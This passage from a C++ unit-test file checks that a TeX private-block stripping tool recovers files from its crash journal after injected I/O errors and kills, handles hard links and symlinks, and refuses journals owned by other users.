// holds old bytes followed by new ones, and only the journal can mend it.
TEST_F(JournalTrustTest, GrowingFileThatCannotBeCutBackKeepsItsJournal) {
  RequireStrace();
  if (IsSkipped()) return;
  std::string old_bytes;
  std::string new_bytes;
  while (old_bytes.size() < 5000) {
    old_bytes += "a line that only gains a CR\n";
    new_bytes += "a line that only gains a CR\r\n";
  }
  Write("notes.txt", kMarkers);
  Write("absent.txt", kAbsentMarkers);
  Write("a.tex", old_bytes);
  ASSERT_EQ(link((dir_ / "a.tex").c_str(), (dir_ / "a.second").c_str()), 0);
  struct stat st;
  ASSERT_EQ(stat((dir_ / "a.tex").c_str(), &st), 0);
  const ino_t inode = st.st_ino;

  // The occurrences of the calls `name` on the descriptor that the file
  // is rewritten through.
  const auto on_file = [](const std::vector<TracedCall>& calls, const std::string& name) {
    std::string fd;
    std::vector<int> occurrences;
    for (const TracedCall& call : calls) {
      if (call.name == "openat" && call.line.find("\"a.tex\", O_RDWR") != std::string::npos) {
        fd = call.line.substr(call.line.rfind("= ") + 2);
        continue;
      }
      if (fd.empty() || call.name != name) continue;
      const std::string::size_type at = call.line.find(name + "(" + fd);
      const char next =
          at == std::string::npos ? '\0' : call.line[at + name.size() + 1 + fd.size()];
      if (next == ')' || next == ',') occurrences.push_back(call.occurrence);
    }
    return occurrences;
  };
  RunResult traced;
  const std::vector<int> syncs = on_file(Trace({"notes.txt"}, {}, &traced), "fdatasync");
  ExpectQuietSuccess(traced);
  // The mark's flush is a whole one (fsync), which this does not count.
  ASSERT_EQ(syncs.size(), 1u);
  const std::string flush = "fdatasync:error=EIO:when=" + std::to_string(syncs[0]);
  Write("a.tex", old_bytes);
  const std::vector<int> truncates = on_file(Trace({"notes.txt"}, {flush}, &traced), "ftruncate");
  ExpectWriteError(traced);
  ASSERT_EQ(truncates.size(), 2u) << "the file's own truncate and the repair's";
  ASSERT_TRUE(SameBytes(Read("a.tex"), old_bytes)) << "the repair did not put the old bytes back";
  ASSERT_TRUE(JournalsIn(dir_.path()).empty());
  const std::string cut_back = "ftruncate:error=EIO:when=" + std::to_string(truncates[1]);

  // The state the two faults leave, made again for each way of going on.
  const auto leave_torn = [&] {
    Write("a.tex", old_bytes);
    ExpectWriteError(RunWith({"notes.txt"}, {flush, cut_back}));
    const std::string left = Read("a.tex");
    EXPECT_NE(left, old_bytes);
    EXPECT_NE(left, new_bytes);
    EXPECT_EQ(JournalsIn(dir_.path()).size(), 1u) << "the journal went with the file not whole";
  };

  // The next run puts the old bytes back, then sweeps them as usual.
  leave_torn();
  RunResult mended;
  const std::vector<TracedCall> calls = Trace({"absent.txt"}, {}, &mended);
  ExpectQuietSuccess(mended);
  EXPECT_TRUE(SameBytes(Read("a.tex"), new_bytes));
  EXPECT_TRUE(SameBytes(Read("a.second"), new_bytes));
  EXPECT_TRUE(JournalsIn(dir_.path()).empty());
  ASSERT_EQ(stat((dir_ / "a.tex").c_str(), &st), 0);
  EXPECT_EQ(st.st_ino, inode);

  // Stopped as it removes the journal, that run shows the file holding
  // exactly its old bytes; the run after it finds them whole and removes
  // the journal.
  // The first removal of a journal; the sweep's own rewrite in place of
  // the file makes and removes another one after it.
  std::string removal;
  for (const TracedCall& call : calls) {
    if (call.name == "unlink" && call.line.find(kPrefix) != std::string::npos) {
      removal = "unlink:signal=KILL:when=" + std::to_string(call.occurrence);
      break;
    }
  }
  ASSERT_NE(removal, "");
  leave_torn();
  EXPECT_TRUE(EndedByKill(RunWith({"absent.txt"}, {removal})));
  EXPECT_TRUE(SameBytes(Read("a.tex"), old_bytes));
  EXPECT_EQ(JournalsIn(dir_.path()).size(), 1u);
  ExpectQuietSuccess(Run({"absent.txt"}));
  EXPECT_TRUE(SameBytes(Read("a.tex"), new_bytes));
  EXPECT_TRUE(JournalsIn(dir_.path()).empty());
}

// --- A run that only looks -------------------------------------------------

// A journal such as a run leaves when it dies half way through a rewrite in
// place: the file holds the first new bytes and the old ones after them.
std::string TornJournal(const std::string& file, const std::string& old_bytes,
                        const std::string& new_bytes) {
  std::string bytes =
      JournalHeader("a.tex", file, old_bytes.size(), new_bytes.size(), Checksum(new_bytes)) +
      old_bytes + new_bytes;
  Put64(bytes, Checksum(bytes));
  return bytes;
}

// a.tex as a crash in the middle of its rewrite in place leaves it: the
// stripped bytes over the head of the old ones.
std::string TornBytes() { return kStripped + std::string(kOld).substr(std::strlen(kStripped)); }

// Leaves a.tex in the directory `dir` torn so, and beside it the sealed
// journal of that rewrite, named `journal` and private to this user, as
// the crash left it.
void PlantTornRewrite(const std::string& dir, const std::string& journal) {
  WriteFile(dir + "/a.tex", TornBytes());
  WriteFile(dir + "/" + journal, TornJournal(dir + "/a.tex", kOld, kStripped));
  ASSERT_EQ(chmod((dir + "/" + journal).c_str(), 0600), 0);
}

// It learns a file's content from the journal a recovery would put back,
// and fails on one a recovery would fail on, and puts back or removes
// nothing either way.
TEST_F(JournalTrustTest, RunThatOnlyLooksReadsWhatRecoveryWouldPutBack) {
  Write("notes.txt", kMarkers);
  const std::string journal = std::string(kPrefix) + "1";
  ASSERT_NO_FATAL_FAILURE(PlantTornRewrite(dir_.path(), journal));
  // A second name for the file in a subdirectory: a walk looks at every
  // directory's journals first, so it reads the old bytes there too, and
  // lists that name as it lists any second name of a file.
  ASSERT_EQ(mkdir((dir_ / "sub").c_str(), 0755), 0);
  ASSERT_EQ(link((dir_ / "a.tex").c_str(), (dir_ / "sub/b.tex").c_str()), 0);
  const DirState before = State();
  for (const char* look : {"-n", "--check", "-rn"}) {
    const RunResult result = Run({look, "notes.txt"});
    EXPECT_EQ(result.out, Printed(std::string("a.tex: 3-5 (3 lines)\n") +
                                  (std::string(look) == "-rn" ? "sub/b.tex: 3-5 (3 lines)\n" : "")))
        << look;
    EXPECT_EQ(result.status, std::string(look) == "--check" ? 3 : 0) << look;
    EXPECT_EQ(State(), before) << look;
  }

  // One spoilt byte of the old ones, and recovery would refuse it.
  std::string spoilt = ReadFile(dir_ / journal);
  spoilt[64 + 5] ^= 0x01;
  Write(journal, spoilt);
  const DirState spoilt_state = State();
  ExpectJournalError(Run({"-n", "notes.txt"}), journal);
  EXPECT_EQ(State(), spoilt_state);

  // The journal whole again: a real run puts the old bytes back and strips
  // them, as the look said it would.
  Write(journal, TornJournal(dir_ / "a.tex", kOld, kStripped));
  ExpectQuietSuccess(Run({"notes.txt"}));
  EXPECT_EQ(Read("a.tex"), kStripped);
  EXPECT_TRUE(JournalsIn(dir_.path()).empty());
}

// A link in the directory above leads to a file that a crash left half
// written in a subdirectory, whose journal the walk reaches only later.
// Every directory's journals are finished first, so the link reads the old
// bytes put back, and a look reads them from the journal. On main before
// this the link's rewrite swept the torn file, and the walk then failed at
// the subdirectory's journal.
TEST_F(JournalTrustTest, WalkFinishesEveryDirectorysJournalsBeforeAnySource) {
  Write("notes.txt", kMarkers);
  ASSERT_EQ(mkdir((dir_ / "sub").c_str(), 0755), 0);
  const std::string journal = std::string("sub/") + kPrefix + "1";
  ASSERT_NO_FATAL_FAILURE(PlantTornRewrite(dir_ / "sub", std::string(kPrefix) + "1"));
  ASSERT_EQ(symlink("sub/a.tex", (dir_ / "l.tex").c_str()), 0);
  const DirState before = State();
  const RunResult look = Run({"-rn", "notes.txt"});
  EXPECT_EQ(look.out, Printed("l.tex: 3-5 (3 lines)\nsub/a.tex: 3-5 (3 lines)\n"));
  EXPECT_EQ(look.status, 0);
  EXPECT_EQ(State(), before);
  ExpectQuietSuccess(Run({"-r", "notes.txt"}));
  EXPECT_EQ(Read("sub/a.tex"), kStripped);
  EXPECT_TRUE(JournalsIn((dir_ / "sub").c_str()).empty());
}

// A journal the user's own crashed run under sudo left belongs to root; a
// run of the user's then stops at it, saying so, and sweeps nothing, where
// main before this passed it over and swept the half-written file.
TEST_F(JournalTrustTest, RootsJournalStopsTheUsersRun) {
  RequireRoot();
  if (IsSkipped()) return;
  Write("notes.txt", kMarkers);
  const std::string journal = std::string(kPrefix) + "1";
  ASSERT_NO_FATAL_FAILURE(PlantTornRewrite(dir_.path(), journal));
  GiveToNobody(dir_.path());
  ASSERT_EQ(lchown((dir_ / journal).c_str(), 0, 0), 0);
  RunOptions options = Options({"notes.txt"});
  options.unprivileged = true;
  ExpectJournalError(RunBinary(options), journal,
                     "it is owned by user 0 (a run under sudo?), not by the user of this run");
  EXPECT_EQ(Read("a.tex"), TornBytes());
}

// --- A file rewritten through itself, reached by another name ----------

bool Marked(const std::string& path) {
  return getxattr(path.c_str(), kMarkAttribute, nullptr, 0) >= 0;
}

// A file of 2.5 MiB with a private block near its start and LF line ends,
// so that its rewrite grows and takes three 1 MiB steps over the file.
std::string BigSource() {
  std::string text = "\\section{A}\n%<*private>\nsecret\n%</private>\n";
  for (int i = 0; text.size() < 2560 * 1024; ++i) text += "line " + std::to_string(i) + "\n";
  return text;
}

// One file with a name in a/ and in b/: a run in b/ is killed after the
// first 1 MiB step of its overwrite, which leaves the file torn and its
// journal in b/. Every run that then reaches the file through a/ finishes
// that journal before it reads a byte, or stops, touching neither; on main
// before this a run in a/ read the torn bytes as a source and rewrote
// them, and every later run in b/ failed at the journal.
TEST_F(JournalTrustTest, FileTornThroughAnotherNameIsFinishedBeforeItIsRead) {
  RequireStrace();
  if (IsSkipped()) return;
  const std::string source = BigSource();
  // The bytes a run gives the file, found by one that is not killed.
  std::string stripped;
  {
    TempDir once;
    WriteFile(once / "notes.txt", kMarkers);
    WriteFile(once / "big.tex", source);
    RunOptions options;
    options.cwd = once.path();
    options.args = {"notes.txt"};
    ExpectQuietSuccess(RunBinary(options));
    stripped = ReadFile(once / "big.tex");
  }
  Write("probe", "");
  if (setxattr((dir_ / "probe").c_str(), "user.probe", "x", 1, 0) != 0) {
    GTEST_SKIP() << "this file system keeps no user attributes, which a rewrite in place needs";
  }
  struct Case {
    const char* label;
    std::vector<std::string> args;  // run from the top
    // What the user or another user did after the kill, if anything.
    std::function<void(const std::string& journal)> before;
    enum { kFinished, kReadInstead, kStops, kGone, kMended } outcome;
  };
  const std::string a = (dir_ / "a").c_str();
  const std::string b = (dir_ / "b").c_str();
  const Case cases[] = {
      {"a run in a/", {"-C-a"}, nullptr, Case::kFinished},
      {"a walk from the top, where a/ comes first", {"-r", "notes.txt"}, nullptr, Case::kFinished},
      {"a check in a/", {"-C-a", "--check"}, nullptr, Case::kReadInstead},
      {"a dry run in a/", {"-C-a", "--dry-run"}, nullptr, Case::kReadInstead},
      {"the journal is another user's",
       {"-C-a"},
       [](const std::string& journal) { ASSERT_EQ(lchown(journal.c_str(), 65534, 65534), 0); },
       Case::kStops},
      // A mark outlives its journal only where someone removed the journal
      // (or moved its directory): nothing vouches for the file then.
      {"the journal was removed, the mark left",
       {"-C-a"},
       [&](const std::string& journal) { ASSERT_EQ(unlink(journal.c_str()), 0); },
       Case::kGone},
      {"the user put the old bytes back and removed the journal and the mark",
       {"-C-a"},
       [&](const std::string& journal) {
         WriteFile(dir_ / "b/big.tex", source);
         ASSERT_EQ(unlink(journal.c_str()), 0);
         ASSERT_EQ(removexattr((dir_ / "b/big.tex").c_str(), kMarkAttribute), 0);
       },
       Case::kMended},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    std::error_code ignored;
    std::filesystem::remove_all(dir_.path(), ignored);
    ASSERT_EQ(mkdir(dir_.path().c_str(), 0700), 0);
    ASSERT_EQ(mkdir(a.c_str(), 0700), 0);
    ASSERT_EQ(mkdir(b.c_str(), 0700), 0);
    Write("notes.txt", kMarkers);
    WriteFile(dir_ / "b/big.tex", source);
    ASSERT_EQ(link((dir_ / "b/big.tex").c_str(), (dir_ / "a/big.tex").c_str()), 0);
    // The first pwrite64 puts the sizes into the journal's header; the
    // second writes the first step of the new bytes.
    RunOptions killed;
    killed.cwd = b;
    killed.args = {"../notes.txt"};
    killed.wrap = StraceWrap({"pwrite64:signal=KILL:when=3"});
    ASSERT_TRUE(EndedByKill(RunBinary(killed)));
    const std::string torn = ReadFile(dir_ / "a/big.tex");
    ASSERT_NE(torn, source);
    ASSERT_NE(torn, stripped);
    ASSERT_TRUE(Marked(a + "/big.tex"));
    const std::vector<std::string> journals = JournalsIn(b);
    ASSERT_EQ(journals.size(), 1u);
    const std::string journal = b + "/" + journals[0];
    if (c.before) c.before(journal);
    if (HasFatalFailure()) return;
    const std::string file_bytes = ReadFile(dir_ / "a/big.tex");

    RunOptions options;
    options.cwd = dir_.path();
    options.args = c.args;
    if (!c.args.empty() && c.args[0] == "-C-a") {
      options.cwd = a;
      options.args.erase(options.args.begin());
      options.args.push_back("../notes.txt");
    }
    const RunResult result = RunBinary(options);
    switch (c.outcome) {
      case Case::kFinished:
      case Case::kMended:
        ExpectQuietSuccess(result);
        EXPECT_TRUE(SameBytes(ReadFile(dir_ / "a/big.tex"), stripped));
        EXPECT_FALSE(Marked(a + "/big.tex"));
        EXPECT_TRUE(JournalsIn(b).empty());
        break;
      case Case::kReadInstead:
        // The old bytes, read from the journal: a block is left.
        EXPECT_EQ(result.status, options.args[0] == "--check" ? 3 : 0) << result.out << result.err;
        EXPECT_NE(result.out.find("big.tex: 2-4 (3 lines)"), std::string::npos) << result.out;
        EXPECT_TRUE(SameBytes(ReadFile(dir_ / "a/big.tex"), file_bytes));
        EXPECT_EQ(JournalsIn(b).size(), 1u);
        break;
      case Case::kStops:
      case Case::kGone:
        if (c.outcome == Case::kStops) {
          ExpectJournalError(result, journal, "it is not this user's private journal");
        } else {
          ExpectJournalError(result, journal, "it is gone, and its file still carries its mark");
        }
        EXPECT_TRUE(SameBytes(ReadFile(dir_ / "a/big.tex"), file_bytes));
        EXPECT_TRUE(Marked(a + "/big.tex"));
        break;
    }
    if (c.outcome == Case::kStops || c.outcome == Case::kGone) continue;
    // And the run in b/ that follows has nothing left to finish.
    RunOptions in_b;
    in_b.cwd = b;
    in_b.args = {"../notes.txt"};
    ExpectQuietSuccess(RunBinary(in_b));
    EXPECT_TRUE(SameBytes(ReadFile(dir_ / "b/big.tex"), stripped));
    EXPECT_TRUE(JournalsIn(b).empty());
  }
}

// A mark that names no journal was left by a rewrite through a file in a
// directory where no journal could be kept: nothing can put the file back,
// so every run stops at it, touching it not.
TEST_F(JournalTrustTest, FileMarkedWithNoJournalStopsTheRun) {
  Write("notes.txt", kMarkers);
  Write("a.tex", kSource);
  for (const std::string mark : {"texsnip: no journal", "something else"}) {
    SCOPED_TRACE(mark);
    if (setxattr((dir_ / "a.tex").c_str(), kMarkAttribute, mark.data(), mark.size(), 0) != 0) {
      GTEST_SKIP() << "this file system keeps no user attributes";
    }
    for (const char* look : {"", "--check"}) {
      std::vector<std::string> args = {"notes.txt"};
      if (*look != '\0') args.insert(args.begin(), look);
      const RunResult result = Run(args);
      EXPECT_EQ(result.status, 1);
      EXPECT_TRUE(MatchesReport(result.out, "EJournalError", ModuleName(),
                                "Cannot trust a.tex: a rewrite through itself was cut short, and "
                                "no journal of it can put it back."))
          << result.out;
      EXPECT_EQ(Read("a.tex"), kSource);
    }
  }
}

}  // namespace
}  // namespace testing_support
